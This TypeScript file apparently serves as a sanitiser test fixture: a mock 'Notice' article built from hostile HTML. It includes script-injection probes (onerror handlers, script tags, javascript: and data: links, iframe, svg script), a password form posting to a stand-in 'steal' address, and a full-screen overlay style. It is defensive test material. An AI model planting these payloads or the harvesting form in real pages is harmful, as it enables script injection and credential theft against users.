import { defineArea } from './state.ts'

/** Tries what a hostile or careless server text could: none of it may run. */
const HOSTILE_ARTICLE = 'kit-hostile'

const hostile = [
  '<h3>Notice</h3>',
  '<p>Every part of this text below tries to run or load something.</p>',
  `<img src="/no-such-picture.png" alt="broken" onerror="window.__hostile='img';alert('img')">`,
  `<script>window.__hostile='script';alert('script')</script>`,
  `<p><a href="javascript:window.__hostile='link';alert('link')">Hostile link</a></p>`,
  `<p><a href="data:text/html,<script>alert('data')</script>">Data link</a></p>`,
  '<p><a href="/Mobile/static/empty/news.png">Fine link</a></p>',
  `<iframe src="javascript:alert('frame')"></iframe>`,
  `<svg><script>alert('svg')</script></svg>`,
  '<form action="https://example.com/steal"><input name="password"><button>Send</button></form>',
  '<div class="van-overlay">An overlay of the app’s own</div>',
  '<p style="position:fixed;inset:0;z-index:9999;color:#c00">Fixed over the app</p>',
  '<p style="color:#0a7">Allowed colour</p>',
].join('')

export const kitArea = defineArea({
  name: 'kit',
  articles: {
    [HOSTILE_ARTICLE]: {
      title: { cn: 'Notice', cnt: 'Notice', en: 'Notice' },
      content: { cn: hostile, cnt: hostile, en: hostile },
    },
  },
})
